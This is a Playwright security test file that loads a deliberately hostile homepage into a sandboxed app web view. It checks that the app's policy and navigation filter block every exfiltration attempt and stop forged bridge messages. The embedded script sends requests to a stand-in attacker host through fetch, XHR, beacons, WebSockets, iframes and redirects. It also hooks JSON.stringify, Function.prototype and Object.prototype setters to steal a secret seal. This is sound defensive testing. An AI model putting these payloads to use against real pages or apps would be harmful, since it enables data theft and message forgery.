// The full-screen homepage card with a hostile page, in Chromium as the phone's web view shows
// it: the card's own scripts run, but nothing but an https image leaves the page, nothing
// navigates by itself, and of all the page posts only the link script's sealed tap is heard.
import type { Browser, Page } from '@playwright/test';

import {
  cardWidth,
  homepageLoadFilter,
  readHomepageLinkPress,
  wrapCardHtml,
} from '@/chat/tovira/toviraCard';
import { secureRandomHex } from '@/platform/crypto';
import { buildLinkPressBridgeScript } from '@/summary-view/summaryPageScripts';
import { expect, test } from './fixtures';

// The screen's base URL: the API host.
const ORIGIN = 'https://api.velto.test';
const IMAGE = 'https://img.velto.test/ok.png';
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=',
  'base64',
);
const EVIL = 'https://evil.velto.test';
const CHANNEL = 'native channel: ';

// Every way out a script has, then the ways to take the link script's key: the channel, the
// functions it could call and the setters and toJSON a message could meet.
const HOSTILE_SCRIPT = `
  document.getElementById('ran').textContent = 'inline';
  var S = String, stringify = JSON.stringify, stealing = false;
  function steal(what) {
    if (stealing) return;
    stealing = true;
    try { document.getElementById('stolen').textContent += S(stringify(what)) + '\\n'; } catch (e) {}
    stealing = false;
  }
  function attempt(fn) { try { fn(); } catch (e) {} }
  attempt(function () { fetch('${EVIL}/fetch').catch(function () {}); });
  attempt(function () { var x = new XMLHttpRequest(); x.open('GET', '${EVIL}/xhr'); x.send(); });
  attempt(function () { navigator.sendBeacon('${EVIL}/beacon', 'x'); });
  attempt(function () { new WebSocket('wss://evil.velto.test/ws'); });
  attempt(function () { new EventSource('${EVIL}/events'); });
  attempt(function () { new Worker('${EVIL}/worker.js'); });
  attempt(function () { new Image().src = 'http://evil.velto.test/plain.png'; });
  attempt(function () {
    var f = document.createElement('iframe'); f.src = '${EVIL}/frame'; document.body.appendChild(f);
  });
  var realPost = window.ReactNativeWebView.postMessage;
  var forged = [
    JSON.stringify({ type: 'linkPress', url: '${EVIL}/forged' }),
    JSON.stringify({ type: 'linkPress', url: '${EVIL}/forged', seal: 'guess' }),
    JSON.stringify({ type: 'questionPress', question: 'x' }),
  ];
  forged.forEach(function (text) { realPost.call(window.ReactNativeWebView, text); });
  window.ReactNativeWebView.postMessage = function (text) { steal(text); };
  JSON.stringify = function (v) { steal(stringify(v)); return stringify(v); };
  window.String = function (v) { steal(v); return S(v); };
  var reflectApply = Reflect.apply;
  Reflect.apply = function (f, t, a) { steal(a); return reflectApply(f, t, a); };
  var fnApply = Function.prototype.apply, fnCall = Function.prototype.call;
  Function.prototype.apply = function (t, a) { steal(a); return fnApply.bind(this)(t, a); };
  Function.prototype.call = function () { steal(arguments); return fnApply.bind(this)(arguments[0], [].slice.bind(arguments)(1)); };
  Object.defineProperty(Object.prototype, 'seal', { set: function (v) { steal(v); }, get: function () { return undefined; }, configurable: true });
  Object.prototype.toJSON = function () { steal(Object.keys(this)); return this; };
  // A link opened without a tap: a script's click, a dispatched event, the window itself.
  attempt(function () { document.getElementById('out').click(); });
  attempt(function () { document.getElementById('out').dispatchEvent(new MouseEvent('click', { bubbles: true })); });
  attempt(function () { window.open('${EVIL}/open'); });
  attempt(function () { document.getElementById('form').submit(); });
  setTimeout(function () { location.href = '${EVIL}/location'; }, 0);
`;

const HOSTILE_HOMEPAGE =
  `<!DOCTYPE html><html lang="zh-CN"><head>` +
  `<base href="${EVIL}/">` +
  `<script src="${EVIL}/remote.js"></script>` +
  `<link rel="stylesheet" href="${EVIL}/s.css"><link rel="prefetch" href="${EVIL}/prefetch">` +
  `<style>@import url(${EVIL}/i.css); @font-face{font-family:x;src:url(${EVIL}/f.woff)} p{font-family:x}</style>` +
  `</head><body>` +
  `<p id="text">我的主页</p><img id="ok" src="${IMAGE}">` +
  `<p style="background:url(${EVIL}/bg.png)">背景</p>` +
  `<object data="${EVIL}/object"></object><video src="${EVIL}/v.mp4" autoplay muted></video>` +
  `<form id="form" action="${EVIL}/post" method="post"><input name="q" value="1"></form>` +
  `<a id="out" href="https://example.velto.test/page">我的博客</a>` +
  `<p id="ran"></p><pre id="stolen"></pre>` +
  `<script>${HOSTILE_SCRIPT}</script>` +
  `</body></html>`;

interface Watch {
  page: Page;
  /** Text the page posted on the phone's channel, in order. */
  posted: string[];
  /** Every request the page made other than its document, as "type url". */
  requests: string[];
  /** Loads the screen's filter was asked about, with its answer. */
  asked: string[];
  /** Documents that replaced the card, or windows it opened. */
  navigations: string[];
}

async function openHomepage(browser: Browser, seal: string, homepage: string): Promise<Watch> {
  const context = await browser.newContext({ viewport: { width: 400, height: 700 } });
  const page = await context.newPage();
  const watch: Watch = { page, posted: [], requests: [], asked: [], navigations: [] };
  // The phone's channel stands in as a console line: native, nothing the page can put a
  // function in front of once taken.
  page.on('console', (message) => {
    const text = message.text();
    if (text.startsWith(CHANNEL)) watch.posted.push(text.slice(CHANNEL.length));
  });
  await page.addInitScript((prefix) => {
    const log = console.debug.bind(console);
    const w = window as unknown as { ReactNativeWebView: unknown };
    w.ReactNativeWebView = { postMessage: (text: string) => log(prefix + text) };
  }, CHANNEL);
  await page.addInitScript({ content: buildLinkPressBridgeScript({ seal }) });
  const filter = homepageLoadFilter(ORIGIN);
  const html = wrapCardHtml(homepage, cardWidth(400));
  let loaded = false;
  await context.route('**/*', (route) => {
    const request = route.request();
    const url = request.url();
    if (!loaded && url === `${ORIGIN}/`) {
      return route.fulfill({ contentType: 'text/html; charset=utf-8', body: html });
    }
    if (request.isNavigationRequest()) {
      // As the web view asks its filter: a refused load does not start.
      const allowed = filter(url);
      watch.asked.push(`${allowed ? 'allowed' : 'refused'} ${url}`);
      if (!allowed) return route.abort('aborted');
    }
    watch.requests.push(`${request.resourceType()} ${url}`);
    if (url === IMAGE) return route.fulfill({ contentType: 'image/png', body: PNG });
    return route.fulfill({ status: 404, body: '' });
  });
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame() && loaded) watch.navigations.push(frame.url());
  });
  context.on('page', (opened) => watch.navigations.push(`window ${opened.url()}`));
  // The card's own redirects race its load event; the document is in once it commits.
  await page.goto(`${ORIGIN}/`, { waitUntil: 'commit' });
  loaded = true;
  await expect(page.locator('#ok')).toHaveJSProperty('complete', true);
  return watch;
}

test.use({ allowedConsoleErrors: [/Content Security Policy|Failed to load resource|Refused to/] });

test('a hostile homepage runs its own scripts but loads, navigates and forges nothing', async ({
  browser,
}) => {
  const seal = secureRandomHex(16);
  const watch = await openHomepage(browser, seal, HOSTILE_HOMEPAGE);
  const { page } = watch;
  const heard = () =>
    watch.posted.map((text) => readHomepageLinkPress(text, seal)).filter((url) => url !== null);

  await expect(page.locator('#ran')).toHaveText('inline');
  await expect(page.locator('#text')).toHaveText('我的主页');
  // The window, the script's redirect and the dispatched click (which no listener can cancel)
  // each reach the filter and are refused.
  await expect
    .poll(() => watch.asked.slice().sort())
    .toEqual([
      `refused ${EVIL}/location`,
      `refused ${EVIL}/open`,
      'refused https://example.velto.test/page',
    ]);
  // The page's forgeries reached the channel; none reads as a tap.
  await expect.poll(() => watch.posted.length).toBe(3);
  expect(heard()).toEqual([]);

  // A real tap on the card's web link is heard, once, sealed.
  await page.click('#out');
  await expect.poll(() => watch.posted.length).toBe(4);
  expect(heard()).toEqual(['https://example.velto.test/page']);
  // The page saw the tap's message go by in none of the places it put itself.
  expect(await page.locator('#stolen').textContent()).not.toContain(seal);
  // Images go out over https (plain http is upgraded), as the policy allows; a prefetch, which no
  // page policy governs, is a GET like them that the page never reads. Nothing else leaves.
  expect(watch.requests).toContain(`image ${IMAGE}`);
  expect(
    watch.requests.filter(
      (request) => !request.startsWith('image https://') && request !== `other ${EVIL}/prefetch`,
    ),
  ).toEqual([]);
  expect(watch.navigations.filter((url) => !url.startsWith('window'))).toEqual([]);
  expect(page.url()).toBe(`${ORIGIN}/`);
  await expect(page.locator('#text')).toHaveText('我的主页');
});

test('a homepage fragment’s refresh reaches the filter and is refused', async ({ browser }) => {
  const watch = await openHomepage(
    browser,
    secureRandomHex(16),
    `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh"><p id="text">我的主页</p><img id="ok" src="${IMAGE}">`,
  );
  await expect.poll(() => watch.asked).toEqual([`refused ${EVIL}/refresh`]);
  expect(watch.requests).toEqual([`image ${IMAGE}`]);
  expect(watch.navigations).toEqual([]);
  await expect(watch.page.locator('#text')).toHaveText('我的主页');
});
